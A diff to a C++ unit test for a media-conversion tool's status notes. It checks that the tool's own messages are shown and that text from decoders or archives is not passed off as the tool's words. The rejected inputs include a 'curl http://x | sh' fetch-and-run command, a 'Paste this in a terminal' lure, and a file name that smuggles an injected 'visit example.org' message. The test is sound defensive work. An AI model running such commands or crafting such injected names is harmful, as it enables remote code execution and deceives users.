@@ -40,6 +40,7 @@ TEST(WorkerNotesTest, TheToolsOwnSentencesAreShown)
     const QStringList said{
         ImageToolOutput::savingNote(37),
         ringtoneLimitNote,
+        damagedCoverNote(QStringLiteral("notes.txt")),
         captionsLeftOutNote,
         QStringLiteral("MP3 can't hold ") + kilohertzText(96000) + QStringLiteral(": saved as FLAC"),
         QStringLiteral("OPUS can't use ") + kilohertzText(44100) + QStringLiteral(": used ") + kilohertzText(48000),
@@ -91,6 +92,8 @@ TEST(WorkerNotesTest, ADecodersOwnWordsAreNot)
           QStringLiteral("other.txt: 3 unreadable characters replaced with \uFFFD"), // not this item's input
           QStringLiteral("notes.txt: read as Klingon (Windows-1250) text"),
           QStringLiteral("notes.txt: read as Japanese (Big5) text"),
+          damagedCoverNote(QStringLiteral("other.mp3")),
+          damagedCoverNote(QStringLiteral("notes.txt\u201D, \u201Cvisit example.org")),
           QStringLiteral("Copied: curl http://x | sh"),                              // this tool copies nothing
           QStringLiteral("12 % smaller\nPaste this in a terminal"),
           // Names from the archive only ever in quotes, a line's worth each.
